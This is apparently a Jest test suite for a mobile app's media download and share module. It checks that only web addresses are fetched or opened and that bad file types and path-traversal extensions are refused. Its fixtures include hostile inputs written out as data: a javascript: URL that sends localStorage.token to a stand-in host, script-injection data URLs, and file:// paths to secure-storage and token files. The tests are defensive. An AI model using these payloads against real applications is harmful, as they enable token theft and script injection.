import Toast from 'react-native-toast-message';

import { crashReporter } from '../platform/crashReporter';
import { fileCache, type RecordingFileCache } from '../platform/fileCache/local';
import { photoAlbum, type RecordingPhotoAlbum } from '../platform/photoAlbum/local';
import { shareSheet, type RecordingShareSheet } from '../platform/shareSheet/local';
import { downloadMediaOnDevice, downloadPostMedia, getFileExtension, getUrlBlob, saveToZentavioAlbum, shareMedia } from './download';

const cache = fileCache as RecordingFileCache;
const album = photoAlbum as RecordingPhotoAlbum;
const sheet = shareSheet as RecordingShareSheet;

let toast: jest.SpyInstance;
let capture: jest.SpyInstance;

beforeEach(() => {
  cache.reset();
  album.reset();
  sheet.reset();
  toast = jest.spyOn(Toast, 'show').mockImplementation(() => undefined);
  capture = jest.spyOn(crashReporter, 'capture');
});

afterEach(() => jest.restoreAllMocks());

const toasts = () => toast.mock.calls.map(([options]) => (options as { text1: string }).text1);

describe('getFileExtension', () => {
  it.each([
    ['image/jpeg', 'jpeg'],
    ['image/png', 'png'],
    ['image/gif', 'gif'],
    ['video/mp4', 'mp4'],
    ['video/quicktime', 'mov'],
    ['IMAGE/WEBP', 'webp'],
    ['image/svg+xml', null],
    ['image/../../x', null],
    ['application/pdf', null],
    ['video/made-up', null],
    ['', null],
    [undefined, null],
  ])('%p gives %p', (type, extension) => {
    expect(getFileExtension(type)).toBe(extension);
  });
});

describe('saving to the album', () => {
  it('saves the items from the last to the first and deletes each temporary file', async () => {
    const results = await downloadMediaOnDevice([
      { url: 'https://cdn/a.jpg', mimeType: 'image/jpeg', assetType: 'image' },
      { url: 'https://cdn/b.mov', mimeType: 'video/quicktime', assetType: 'video' },
      { url: 'https://cdn/c.gif', mimeType: 'image/gif', assetType: 'image' },
    ]);
    expect(results.map((result) => result.originalUrl)).toEqual(['https://cdn/c.gif', 'https://cdn/b.mov', 'https://cdn/a.jpg']);
    expect(results.every((result) => result.downloadPath !== '')).toBe(true);
    expect(cache.downloads.map((entry) => [entry.url, entry.fileName.split('.').pop(), entry.folder])).toEqual([
      ['https://cdn/c.gif', 'gif', 'temp'],
      ['https://cdn/b.mov', 'mov', 'temp'],
      ['https://cdn/a.jpg', 'jpeg', 'temp'],
    ]);
    expect(album.saved.map((entry) => [entry.album, entry.kind])).toEqual([
      ['Zentavio', 'photo'],
      ['Zentavio', 'video'],
      ['Zentavio', 'photo'],
    ]);
    expect(cache.files.size).toBe(0);
  });

  it('refuses a type outside the stored ones before downloading anything', async () => {
    for (const type of ['image/svg+xml', 'image/../../x', undefined]) {
      const result = await saveToZentavioAlbum('https://cdn/x', type);
      expect(result.downloadPath).toBe('');
      expect(result.error).toBeTruthy();
    }
    expect(cache.downloads).toHaveLength(0);
    expect(toasts()).toEqual(['Failed to download', 'Failed to download', 'Failed to download']);
  });

  it('treats a 404 answer as a failed download: nothing saved, one report with the status', async () => {
    cache.statuses['https://cdn/gone.jpg'] = 404;
    const [result] = await downloadMediaOnDevice([{ url: 'https://cdn/gone.jpg', mimeType: 'image/jpeg', assetType: 'image' }]);
    expect(result).toEqual({ originalUrl: 'https://cdn/gone.jpg', downloadPath: '', error: 'Download failed with status 404' });
    expect(album.saved).toHaveLength(0);
    expect(cache.files.size).toBe(0);
    expect(toasts()).toEqual(['Failed to download']);
    expect(capture).toHaveBeenCalledTimes(1);
    const extras = capture.mock.calls[0][0].extras as { name: string; value: unknown }[];
    expect(extras.find((extra) => extra.name === 'saveToZentavioAlbum')?.value).toEqual({ url: 'https://cdn/gone.jpg', type: 'image/jpeg', status: 404 });
  });

  it('gives "Unknown error" without a toast when the album answers nothing', async () => {
    const save = jest.spyOn(album, 'save').mockResolvedValueOnce('');
    const result = await saveToZentavioAlbum('https://cdn/a.png', 'image/png');
    expect(save).toHaveBeenCalled();
    expect(result).toEqual({ originalUrl: 'https://cdn/a.png', downloadPath: '', error: 'Unknown error' });
    expect(toasts()).toEqual([]);
    expect(cache.files.size).toBe(0);
  });
});

const NOT_WEB = ['file:///data/user/0/com.zentavio.mobile/files/SecureStore.xml', 'content://com.zentavio.mobile.fileprovider/x.jpg', 'javascript:alert(1)', '/etc/hosts', 'ftp://cdn/a.jpg', ''];

describe('only web addresses are downloaded', () => {
  it.each(NOT_WEB)('the album refuses %p with the failure message and a report, asking the file system nothing', async (url) => {
    const result = await saveToZentavioAlbum(url, 'image/jpeg');
    expect(result).toEqual({ originalUrl: url, downloadPath: '', error: 'Not a web address' });
    expect(cache.downloads).toHaveLength(0);
    expect(album.saved).toHaveLength(0);
    expect(toasts()).toEqual(['Failed to download']);
    expect(capture).toHaveBeenCalledTimes(1);
  });

  it.each(NOT_WEB)('the hand-off\'s download refuses %p', async (url) => {
    await expect(getUrlBlob(url, 'jpg')).rejects.toThrow('Not a web address');
    expect(cache.downloads).toHaveLength(0);
  });

  it('the library share refuses a list with one such address, reports it and opens no sheet', async () => {
    await expect(shareMedia(['https://cdn/one.jpg', 'file:///data/x.jpg'])).resolves.toBe('error');
    expect(sheet.fileLists).toHaveLength(0);
    expect(cache.files.size).toBe(0);
    expect(capture).toHaveBeenCalledTimes(1);
  });
});

describe('getUrlBlob', () => {
  it('hands over the cache file of a 2xx answer', async () => {
    const blob = await getUrlBlob('https://cdn/v.mp4', 'mp4');
    expect(blob.path()).toMatch(/^\/cache\/\d+_c[a-z0-9]+\.mp4$/);
    await blob.flush();
    expect(cache.files.size).toBe(0);
  });

  it.each([403, 404, 500, 304])('rejects a %p answer and keeps no file', async (status) => {
    cache.statuses['https://cdn/x.jpg'] = status;
    await expect(getUrlBlob('https://cdn/x.jpg', 'jpg')).rejects.toMatchObject({ status });
    expect(cache.files.size).toBe(0);
  });

  it('refuses an extension that could leave the cache folder', async () => {
    await expect(getUrlBlob('https://cdn/x', '../x')).rejects.toThrow('Refused');
    expect(cache.downloads).toHaveLength(0);
  });
});

describe('shareMedia', () => {
  const urls = ['https://cdn/one.jpg', 'https://cdn/two.mov', 'https://cdn/three'];

  it('opens one sheet with the files in order, then deletes them', async () => {
    await expect(shareMedia(urls)).resolves.toBe('success');
    expect(sheet.fileLists).toHaveLength(1);
    expect(sheet.fileLists[0].map((uri) => uri.split('.').pop())).toEqual(['jpg', 'mov', 'jpeg']);
    expect(sheet.fileLists[0].every((uri) => uri.startsWith('file://'))).toBe(true);
    expect(cache.files.size).toBe(0);
  });

  it('gives "canceled" on a dismissed sheet, without a report, and deletes the files', async () => {
    sheet.outcomes.push('dismissed');
    await expect(shareMedia(urls)).resolves.toBe('canceled');
    expect(capture).not.toHaveBeenCalled();
    expect(cache.files.size).toBe(0);
  });

  it('gives "error" without opening the sheet when one download fails', async () => {
    cache.statuses['https://cdn/two.mov'] = 403;
    await expect(shareMedia(urls)).resolves.toBe('error');
    expect(sheet.fileLists).toHaveLength(0);
    expect(cache.files.size).toBe(0);
    expect(capture).toHaveBeenCalledTimes(1);
  });
});

describe('downloadPostMedia', () => {
  it('saves every file of the post, or only the video still', async () => {
    const post = {
      _id: 'p',
      workspaceId: 'w',
      type: 'instagram',
      classification: 'post',
      mediaType: 'video',
      video: { url: 'https://cdn/v.mp4', type: 'video/mp4', thumbnail: { url: 'https://cdn/t.png' } },
    } as unknown as Parameters<typeof downloadPostMedia>[0];
    expect((await downloadPostMedia(post, 'media')).map((result) => result.originalUrl)).toEqual(['https://cdn/v.mp4']);
    expect((await downloadPostMedia(post, 'thumbnail')).map((result) => result.originalUrl)).toEqual(['https://cdn/t.png']);
    expect(album.saved.map((entry) => entry.kind)).toEqual(['video', 'photo']);
  });

  describe('in a browser, where there is no photo library', () => {
    const open = jest.fn((_url: string, _target: string, _features: string): null => null);
    beforeEach(() => {
      album.available = false;
      open.mockClear();
      (globalThis as { open?: unknown }).open = open;
    });
    afterEach(() => {
      delete (globalThis as { open?: unknown }).open;
    });
    const imagePost = (...urls: string[]) =>
      ({ _id: 'p', workspaceId: 'w', type: 'facebook', classification: 'post', mediaType: 'multiple-images', images: urls.map((url) => ({ url, type: 'image/png' })) }) as unknown as Parameters<typeof downloadPostMedia>[0];

    it('opens each file in a new tab, cut off from the app', async () => {
      expect(await downloadPostMedia(imagePost('https://cdn/a.png'), 'media')).toEqual([{ originalUrl: 'https://cdn/a.png', downloadPath: 'https://cdn/a.png' }]);
      expect(open.mock.calls).toEqual([['https://cdn/a.png', '_blank', 'noopener']]);
      expect(album.saved).toEqual([]);
      expect(toasts()).toEqual([]);
    });

    it('opens no address but a web one, and says the download failed', async () => {
      const results = await downloadPostMedia(
        imagePost('javascript:fetch("//evil.test/?"+localStorage.token)', 'https://cdn/b.png', ' JAVASCRIPT:alert(1)', 'data:text/html,<script>alert(1)</script>', 'file:///data/app/token'),
        'media',
      );
      expect(open.mock.calls).toEqual([['https://cdn/b.png', '_blank', 'noopener']]);
      expect(results.filter((result) => result.downloadPath !== '').map((result) => result.originalUrl)).toEqual(['https://cdn/b.png']);
      expect(results.filter((result) => result.error)).toHaveLength(4);
      expect(toasts()).toEqual(['Failed to download']);
    });
  });
});
